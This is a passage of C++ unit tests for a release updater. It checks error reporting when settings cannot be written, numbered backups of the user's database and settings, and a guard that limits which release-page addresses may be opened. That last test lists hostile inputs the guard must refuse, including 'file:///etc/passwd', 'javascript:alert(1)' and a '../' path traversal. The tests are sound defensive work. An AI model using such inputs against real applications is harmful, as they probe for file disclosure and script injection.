                    TestSupport::failReads(settingsPath);
            });
        });
        TestSupport::failReads({});
        ASSERT_TRUE(r.finished);
        EXPECT_EQ(r.outcome, Outcome::SettingsNotWritten);
        EXPECT_TRUE(r.errorText.startsWith(QString::fromUtf16(c.error))) << r.errorText.toStdString();
        EXPECT_TRUE(r.errorText.contains(QStringLiteral("Sys_Set.ini")))
            << "names the file: " << r.errorText.toStdString();
        EXPECT_EQ(read(QStringLiteral("a.txt")), "new a");
        EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
        EXPECT_TRUE(settings.readString(kVersionSection, kUnfinishedVersionKey).isEmpty());
    }
}

// The user's draws and settings survive an update that replaces them: the
// old file goes to a numbered backup first, never over an earlier one.
TEST_F(ReleaseUpdaterTest, TheUsersDatabaseAndSettingsAreBackedUpBeforeBeingReplaced)
{
    write(QStringLiteral("Data/MDB.db"), "my draws");
    write(QStringLiteral("Data/MDB.db.bak.1"), "an earlier backup");
    write(QStringLiteral("readme.txt"), "old readme");
    const QByteArray oldSettings = read(QStringLiteral("Sys_Set.ini"));
    const QByteArray newSettings = TextFile::encodeGbk(QStringLiteral("[软件版本号]\r\n版本号=1.0\r\n"));
    server.setBody(QStringLiteral("down/MDB.db"), "release draws");
    server.setBody(QStringLiteral("down/Sys_Set.ini"), newSettings);
    server.setBody(QStringLiteral("down/readme.txt"), "new readme");
    setList(line(QStringLiteral("down/MDB.db"), QStringLiteral("Data/MDB.db"), "release draws") +
            line(QStringLiteral("down/Sys_Set.ini"), QStringLiteral("Sys_Set.ini"), newSettings) +
            line(QStringLiteral("down/readme.txt"), QStringLiteral("readme.txt"), "new readme"));

    QStringList backups;
    const Report r = run(50 * 1024 * 1024, [&](ReleaseUpdater &updater) {
        QObject::connect(&updater, &ReleaseUpdater::entryFinished,
                         [&](int, Entry) { backups.append(updater.entryBackup()); });
    });

    EXPECT_EQ(r.outcome, Outcome::Complete);
    EXPECT_EQ(backups, (QStringList{QStringLiteral("Data/MDB.db.bak.2"), QStringLiteral("Sys_Set.ini.bak.1"),
                                    QString()}));
    EXPECT_EQ(read(QStringLiteral("Data/MDB.db")), "release draws");
    EXPECT_EQ(read(QStringLiteral("Data/MDB.db.bak.1")), "an earlier backup");
    EXPECT_EQ(read(QStringLiteral("Data/MDB.db.bak.2")), "my draws");
    EXPECT_EQ(read(QStringLiteral("Sys_Set.ini.bak.1")), oldSettings);
    EXPECT_EQ(read(QStringLiteral("readme.txt")), "new readme");
    EXPECT_FALSE(QFile::exists(program + QStringLiteral("readme.txt.bak.1")));
    EXPECT_EQ(installedVersion(), QStringLiteral("1.1"));
}

TEST(ReleasePage, OnlyWebAddressesAndDocumentsInsideTheFolder)
{
    TempFolder dir;
    // All three files exist, so the refusal of Numyra and run.desktop below comes from what they
    // are and not from their being missing.
    dir.write(QStringLiteral("news.html"), "<p>new</p>");
    dir.write(QStringLiteral("Numyra"), "program");
    dir.write(QStringLiteral("run.desktop"), "[Desktop Entry]");
    const struct
    {
        const char16_t *value;
        // Either a full web address or a file name relative to the folder; the checks tell them
        // apart by the leading "http".
        const char *expected; // nullptr: nothing is opened
    } cases[] = {
        {u"https://www.numyra.example/news/1.1.html", "https://www.numyra.example/news/1.1.html"},
        {u"http://www.numyra.example/", "http://www.numyra.example/"},
        {u"news.html", "news.html"},
        {u"", nullptr},
        {u"missing.html", nullptr},
        {u"Numyra", nullptr},
        {u"run.desktop", nullptr},
        {u"../news.html", nullptr},
        {u"file:///etc/passwd", nullptr},
        {u"javascript:alert(1)", nullptr},
    };
    for (const auto &c : cases) {
        const QString value = QString::fromUtf16(c.value);
        const QUrl url = releasePageUrl(dir.path(), value);
        // An invalid address is how the function says that nothing should be opened.
        if (!c.expected) {
            EXPECT_FALSE(url.isValid()) << value.toStdString() << " → " << url.toString().toStdString();
        } else if (QString::fromLatin1(c.expected).startsWith(QLatin1String("http"))) {
            EXPECT_EQ(url, QUrl(QString::fromLatin1(c.expected)));
        } else {
            // The canonical path resolves links, which matters where the temporary folder is
            // itself reached through one. It is empty for a file that does not exist, so the
            // expected document must really be there.
            EXPECT_EQ(url, QUrl::fromLocalFile(
                               QFileInfo(dir.file(QString::fromLatin1(c.expected))).canonicalFilePath()));
        }
    }
}
